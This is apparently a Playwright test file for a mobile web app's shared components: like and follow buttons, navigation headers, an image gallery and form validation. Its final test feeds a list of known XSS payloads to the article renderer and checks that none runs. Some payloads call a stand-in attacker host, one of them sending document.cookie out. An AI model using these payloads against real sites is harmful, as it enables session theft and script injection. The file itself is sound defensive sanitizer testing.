import type { Page, Request } from '@playwright/test'
import { test, expect, motionDone, serveFixture } from './support'

// One worker runs this file, so one dev server builds the test page.
test.describe.configure({ mode: 'default' })

/** The shared components on a test-only page (see `serveFixture`). */
const pageUrl = serveFixture('components')

/** Points the page at the suite's demo back ends and opens it. */
async function openPage(page: Page, query = ''): Promise<void> {
  const config = await (await page.request.get('/config.js')).text()
  await page.addInitScript({ content: config })
  await page.goto(pageUrl() + query)
  await expect(page.locator('[data-test=footer]')).toBeVisible({ timeout: 30_000 })
}

const navigations = (page: Page) => page.evaluate(() => window.__navigations)

test('renders every component on a phone viewport', async ({ page }) => {
  await openPage(page)
  await expect(page.locator('[data-test=favour]').locator('[data-test=count]')).toHaveText(/^\d+$/)
  await expect(page.locator('[data-test=attention]').locator('[data-test=follow]')).toBeVisible()
  await expect(page.locator('[data-test=empty-data]')).toContainText('暂无数据, 敬请期待')
  await expect(page.locator('[data-test=footer]').locator('[data-test=badge]')).toContainText('12')
  await expect(page.locator('[data-test=user-info]').first()).toContainText('周冠军')
  await expect(page.locator('[data-test=contact]').locator('a[href="tel:02368881234"]')).toHaveText('023-68881234')
  await expect(page.locator('[data-test=contact]')).toContainText('<script>alert(1)</script>')
  await page.screenshot({ path: test.info().outputPath('components.png'), fullPage: true })
})

test('headers and footers navigate as the screens expect', async ({ page }) => {
  await openPage(page)
  const header = page.locator('[data-test=header-container]')
  await header.getByLabel('返回').click()
  await header.locator('[data-test=search]').click()
  await header.locator('[data-test=home]').click()
  await page.locator('[data-test=footer]').locator('[data-test=tab-1]').click()
  await page.locator('[data-test=station-footer]').locator('[data-test=station-tab-2]').click()
  expect(await navigations(page)).toEqual([
    ['viewGoback'],
    ['openState', 'search', { searchKey: 'policy' }],
    ['goState', 'home'],
    ['goState', 'station', { tabIndex: 1 }, false, 'enter'],
    ['goState', 'activity', undefined, false],
  ])
})

test('a tap on a picture opens the zoomable gallery at that picture', async ({ page }) => {
  await openPage(page)
  const pictures = page.locator('[data-test=article]').locator('img')
  await expect(pictures).toHaveCount(3)
  await expect(pictures.first()).not.toHaveAttribute('width')
  await expect(pictures.nth(2)).toHaveAttribute('width', '600px')
  await pictures.nth(1).click()
  const gallery = page.locator('.article-gallery')
  await expect(gallery).toBeVisible()
  await expect(gallery.locator('.van-swipe__indicator--active')).toHaveCount(1)
  await expect(gallery.locator('.van-swipe__indicator').nth(1)).toHaveClass(/active/)
  await motionDone(gallery)
  await page.screenshot({ path: test.info().outputPath('gallery.png') })
  await gallery.locator('.van-image-preview__image').nth(1).tap()
  await expect(gallery).toBeHidden()
})

test('like and follow reach the demo back end once, however often tapped', async ({ page }) => {
  await openPage(page)
  const calls: string[] = []
  page.on('request', (r) => {
    if (/updateVote|addAttention/.test(r.url())) calls.push(new URL(r.url()).pathname)
  })
  const count = page.locator('[data-test=favour]').locator('[data-test=count]')
  await expect(count).toHaveText(/^\d+$/)
  const before = Number(await count.textContent())
  // Two taps in one go: the second comes while the first request is still in flight.
  const tapTwice = (selector: string) =>
    page.evaluate((sel) => {
      const el = document.querySelector<HTMLElement>(sel)!
      el.click()
      el.click()
    }, selector)
  await tapTwice('[data-test=favour] [data-test=heart]')
  await expect(count).toHaveText(String(before + 1))
  await tapTwice('[data-test=attention] [data-test=follow]')
  await expect(page.locator('[data-test=attention]').locator('[data-test=followed]')).toHaveText('已关注')
  expect(calls.sort()).toEqual(['/qwapp/Favour/updateVote', '/qwapp/multimedia/addAttention'])

  // Built anew, the bar and the button read the state back from the server.
  await page.reload()
  await expect(page.locator('[data-test=favour]').locator('[data-test=heart]')).toHaveClass(/is-liked/)
  await expect(page.locator('[data-test=favour]').locator('[data-test=count]')).toHaveText(String(before + 1))
  await expect(page.locator('[data-test=attention]').locator('[data-test=followed]')).toBeVisible()
})

test('a guest’s like opens login, and a marked field asks for login', async ({ page }) => {
  await openPage(page, '?guest')
  await page.locator('[data-test=favour]').locator('[data-test=heart]').click()
  await page.locator('#guestField').click()
  expect(await navigations(page)).toEqual([['openState', 'login']])
  expect(await page.evaluate(() => window.__gates)).toBe(1)
})

test('form rules mark the first failing field and pass a complete form', async ({ page }) => {
  await openPage(page)
  await page.locator('#submit').click()
  await expect(page.locator('#formMessage')).toHaveText('请正确填选“姓名”')
  await expect(page.locator('#name')).toHaveClass(/error/)
  await page.locator('#name').fill('张三')
  await expect(page.locator('#name')).not.toHaveClass(/error/)
  await page.locator('#idCard').fill('12345678901234567x')
  await page.locator('#tel').fill('023-1234567')
  await page.locator('#tel').blur()
  await expect(page.locator('#tel')).toHaveClass(/error/)
  await page.locator('#submit').click()
  await expect(page.locator('#formMessage')).toHaveText('请正确填选“性别”')
  await page.locator('#sex').click()
  await page.locator('#submit').click()
  await expect(page.locator('#formMessage')).toHaveText('联系电话格式有误')
  await page.locator('#tel').fill('（0231）2345678')
  await page.locator('#submit').click()
  await expect(page.locator('#formMessage')).toHaveText('校验通过')
})

/** Known script-injection payloads; any that runs calls alert, sets __pwned or contacts evil.invalid. */
const PAYLOADS = [
  '<script>alert(1)</script>',
  '<script src="http://evil.invalid/x.js"></script>',
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror="fetch(\'http://evil.invalid/steal?c=\'+document.cookie)">',
  '<img src="javascript:alert(1)">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>x</details>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<xss id=x tabindex=1 onfocus=alert(1)>x</xss>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)></audio>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<a href="javascript:alert(1)">链接</a>',
  '<a href="JaVaScRiPt:alert(1)">链接</a>',
  '<a href="&#106;avascript:alert(1)">链接</a>',
  '<a href="jav&#x09;ascript:alert(1)">链接</a>',
  '<a href="data:text/html,<script>alert(1)</script>">链接</a>',
  '<a href="#" onclick="alert(1)">链接</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<iframe src="http://evil.invalid/frame"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<object data="http://evil.invalid/x.swf"></object>',
  '<embed src="http://evil.invalid/x.swf">',
  '<link rel="stylesheet" href="http://evil.invalid/x.css">',
  '<style>@import "http://evil.invalid/x.css";</style>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="http://evil.invalid/"><img src="relative.png">',
  '<form action="javascript:alert(1)"><button>提交</button></form>',
  '<form action="http://evil.invalid/"><input name=q value=1><button>提交</button></form>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<template><img src=x onerror=alert(1)></template>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1)//<</script>',
  '<img src=x onerror=alert(1)//',
  '<p>未闭合 <b>标签 <img src="x" onerror="window.__pwned=1"',
  '"><img src=x onerror=alert(1)>',
  '<img src="http://x/a.jpg" width="99999" height="99999">',
]

test('no known injection payload runs through the article renderer', async ({ page, pageErrors, demo }) => {
  test.setTimeout(120_000)
  await openPage(page)
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  const foreign: string[] = []
  const vitePort = new URL(pageUrl()).port
  const demoPorts = new Set(Object.values(demo.ports))
  const expected = (r: Request) => {
    const u = new URL(r.url())
    if (u.protocol === 'data:' || u.protocol === 'blob:') return true
    // The page itself, the demo back ends, and the picture of the last payload's own address.
    const port = Number(u.port)
    return (u.hostname === '127.0.0.1' && (u.port === vitePort || demoPorts.has(port))) || u.hostname === 'x'
  }
  page.on('request', (r) => {
    if (!expected(r)) foreign.push(r.url())
  })
  await page.route(/evil\.invalid|^http:\/\/x\//, (route) => route.abort())

  const block = page.locator('[data-test=xss-article]')
  const gallery = page.locator('.article-gallery')
  for (const payload of PAYLOADS) {
    await page.evaluate((html) => window.__renderArticle!(html), payload)
    // Tap, focus and hover everything the payload left behind, as a reader would.
    const count = await block.locator('*').count()
    for (let i = 0; i < count; i++) {
      const el = block.locator('*').nth(i)
      if (!(await el.isVisible())) continue
      await el.hover({ timeout: 1000 }).catch(() => undefined)
      await el.click({ timeout: 1000, noWaitAfter: true }).catch(() => undefined)
      // A picture opens the gallery; it is closed before the next element is tried.
      if (await gallery.isVisible()) {
        await gallery.tap({ position: { x: 195, y: 420 } })
        await expect(gallery).toBeHidden()
      }
    }
    // Still on the page: no payload navigated it away (a bare "#" link may set the hash). The
    // page's own address is read, as it stands once the taps' handlers have run; a load of
    // another page would be a foreign request, or would take the page away under this read.
    const address = await page.evaluate(() => new Promise<string>((resolve) => setTimeout(() => resolve(location.href), 0)))
    expect(address.split('#')[0], payload).toBe(pageUrl())
  }
  expect(dialogs).toEqual([])
  expect(foreign).toEqual([])
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  expect(pageErrors).toEqual([])
})
